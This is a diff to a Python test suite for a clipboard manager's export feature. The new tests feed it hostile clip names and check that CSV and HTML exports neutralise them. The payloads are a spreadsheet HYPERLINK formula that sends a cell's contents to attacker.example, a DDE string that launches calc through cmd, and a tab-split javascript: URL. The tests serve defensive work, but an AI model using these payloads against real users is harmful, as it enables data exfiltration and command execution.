@@ -5,6 +5,7 @@ PNG header and its size from ImageMagick)."""
 
 import csv
 import os
+import re
 import shutil
 import sqlite3
 import struct
@@ -32,10 +33,31 @@ def bmp_file(width, height):
     return b"BM" + struct.pack("<IHHI", 14 + len(header) + len(rows), 0, 0, 54) + header + rows
 
 
+# What a web page can put on the clipboard as a clip's name, and an address
+# whose scheme a browser reads as "javascript:" once it drops the tab.
+FORMULA_NAME = '=HYPERLINK("http://attacker.example/?q="&A3,"Click")'
+TAB_SCRIPT_URL = "java\tscript:alert(document.domain)//://x"
+
+
 def save_dialog():
     dialogs = [w for w in windows() if w["cls"] == "#32770" and w["visible"]
                and w["title"] == "Save As"]
     return dialogs[0] if dialogs else None
+
+
+def save_through_dialog(folder, menu_keys, name):
+    """Chooses the command from the File menu and types the file's path into
+    the save dialog; returns the Linux path once the file is there (whole:
+    it is renamed into place once written)."""
+    press_keys_in_main_window("alt+f", *menu_keys)
+    give_focus("Save As", wait_for(save_dialog, what="the save dialog")["hwnd"])
+    path = os.path.join(folder, name)
+    # Wine's drive Z: is the Linux root; the name box has the focus.
+    type_text("Z:" + path.replace("/", "\\"))
+    screenshot("save_dialog_" + name.replace(".", "_"))
+    xdotool("key", "Return")
+    wait_for(lambda: not save_dialog(), what="the save dialog to close")
+    return wait_for(lambda: os.path.exists(path) and path, what=name + " written")
 
 
 class SaveExportTest(unittest.TestCase):
@@ -71,18 +93,7 @@ class SaveExportTest(unittest.TestCase):
         shutil.rmtree(cls.out, ignore_errors=True)
 
     def save_through_dialog(self, menu_keys, name):
-        """Chooses the command from the File menu and types the file's path
-        into the save dialog; returns the Linux path once the file is there
-        (whole: it is renamed into place once written)."""
-        press_keys_in_main_window("alt+f", *menu_keys)
-        give_focus("Save As", wait_for(save_dialog, what="the save dialog")["hwnd"])
-        path = os.path.join(self.out, name)
-        # Wine's drive Z: is the Linux root; the name box has the focus.
-        type_text("Z:" + path.replace("/", "\\"))
-        screenshot("save_dialog_" + name.replace(".", "_"))
-        xdotool("key", "Return")
-        wait_for(lambda: not save_dialog(), what="the save dialog to close")
-        return wait_for(lambda: os.path.exists(path) and path, what=name + " written")
+        return save_through_dialog(self.out, menu_keys, name)
 
     def row(self, name):
         return next(r for r in list_rows() if r["cells"][0].startswith(name))
@@ -160,6 +171,61 @@ class SaveExportTest(unittest.TestCase):
             return con.execute(sql).fetchall()
         finally:
             con.close()
+
+
+class HostileExportTest(unittest.TestCase):
+    """Clips whose name or address another program chose, exported and the
+    files read back as a spreadsheet and a browser would read them."""
+
+    @classmethod
+    def setUpClass(cls):
+        cls.app = Stashling()
+        cls.out = tempfile.mkdtemp(prefix="stashling-export-")
+        try:
+            cls.app.add_clips([(FORMULA_NAME, "Text", b"from a web page", "", 0),
+                               ("@SUM(1+1)*cmd|' /C calc'!A0", "Text", b"another", "", 0),
+                               ("script address", "Text", b"a script address", "", 0),
+                               ("web address", "Text", b"a web address", "", 0)])
+            con = sqlite3.connect(cls.app.store)
+            for name, url in (("script address", TAB_SCRIPT_URL),
+                              ("web address", 'http://x.example/a b"c')):
+                con.execute("UPDATE CLIPDATA SET URL = ? WHERE Name = ?", (url, name))
+            con.commit()
+            con.close()
+            cls.app.start()
+            cls.app.wait_started()
+            wait_for(lambda: len(list_rows()) == 5, what="the clips listed")
+        except BaseException:
+            cls.tearDownClass()
+            raise
+
+    @classmethod
+    def tearDownClass(cls):
+        cls.app.cleanup()
+        shutil.rmtree(cls.out, ignore_errors=True)
+
+    def test_csv_cells_a_spreadsheet_would_run_are_text(self):
+        path = save_through_dialog(self.out, ["e"], "hostile.csv")
+        with open(path, encoding="utf-16", newline="") as f:
+            names = [r[0] for r in csv.reader(f, delimiter="\t")]
+        # The apostrophe makes a spreadsheet show the rest as text.
+        self.assertIn("'" + FORMULA_NAME, names)
+        self.assertIn("'@SUM(1+1)*cmd|' /C calc'!A0", names)
+        self.assertIn("web address", names)
+        self.assertFalse([n for n in names if n[:1] in "=+-@\t\r"], names)
+
+    def test_html_links_only_web_addresses(self):
+        path = save_through_dialog(self.out, ["e"], "hostile.htm")
+        with open(path, "rb") as f:
+            text = f.read().decode("utf-8-sig")
+        links = re.findall(r'<A HREF="([^"]*)"', text, flags=re.IGNORECASE)
+        # The web address, as Launch URL opens it; the script address is text.
+        self.assertEqual(links, ["http://x.example/a%20b%22c"])
+        self.assertIn("java\tscript:alert(document.domain)//://x", text)
+        # What a browser makes of the file: no link whose target is script.
+        shown = subprocess.run(["w3m", "-dump", "-o", "display_link_number=1", "-T", "text/html",
+                                path], capture_output=True, text=True, check=True).stdout
+        self.assertNotIn("javascript:", shown.replace("\t", ""))
 
 
 if __name__ == "__main__":
